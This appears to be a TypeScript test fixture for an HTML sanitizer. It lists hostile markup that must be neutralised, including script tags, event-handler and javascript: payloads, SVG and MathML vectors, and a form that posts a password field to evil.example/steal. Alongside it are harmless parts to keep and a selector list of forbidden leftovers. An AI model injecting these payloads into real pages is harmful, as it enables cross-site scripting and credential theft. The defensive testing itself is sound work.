/** Server markup that must neither run, load from another origin, navigate nor submit, around controls that must still work. */
export const HOSTILE_PARTS = [
  '<script>window.__pwned=2</script>',
  '<img class="evil-onerror" src="x" onerror="window.__pwned=1">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<form class="evil-form" action="https://evil.example/steal" method="post"><input name="password"><button class="evil-submit">kirim</button></form>',
  '<iframe class="evil-frame" src="https://evil.example/"></iframe>',
  '<img class="evil-remote" src="https://evil.example/pixel.png">',
  '<iframe class="evil-srcdoc" srcdoc="<script>parent.__pwned=8</script>"></iframe>',
  '<a class="evil-link" href="javascript:window.__pwned=3">link</a>',
  `<div class="evil-div" onclick="gotoAbsenMenu();fetch('x')">tile</div>`,
  '<div class="evil-args" onclick="homeMenuNotReady(window.__pwned=4)">args</div>',
  '<div class="evil-eval" onclick="setTimeout(\'window.__pwned=6\', 0)">timer</div>',
  '<svg class="evil-svg" onload="window.__pwned=5"></svg>',
  '<object class="evil-object" data="https://evil.example/x.swf"></object>',
  '<div class="evil-style" style="background-image: url(https://evil.example/bg.png)">style</div>',
  '<DIV class="evil-upper" ONCLICK=window.__pwned=7 onmouseover=\'window.__pwned=7\'>upper</DIV>',
  '<svg><a class="evil-svg-link" onclick="window.__pwned=9"><text>svg link</text></a></svg>',
  '<math><mi class="evil-math" onclick="window.__pwned=10" onfocus="window.__pwned=10">x</mi></math>',
] as const;

/** Formatting, a picture of the client's own and invocations of the markup grammar: all kept. */
export const KEPT_PARTS = [
  '<b class="kept-bold">Penting</b>',
  '<img class="kept-img" src="img/app/icon.svg">',
  '<a class="good-link" href="javascript:homeMenuNotReady()">link</a>',
  '<div class="good-tile" onclick="homeMenuNotReady()">soon</div>',
] as const;

export const HOSTILE_MARKUP = [...HOSTILE_PARTS, ...KEPT_PARTS].join('');

/** What none of the hostile parts may leave in the page. */
export const HOSTILE_LEFTOVERS =
  'script, meta, base, form, iframe, object, embed, [onclick], [onerror], [onload], [onmouseover], [onfocus], [srcdoc], [href^="javascript:" i], img[src*="evil"], [style*="url("]';
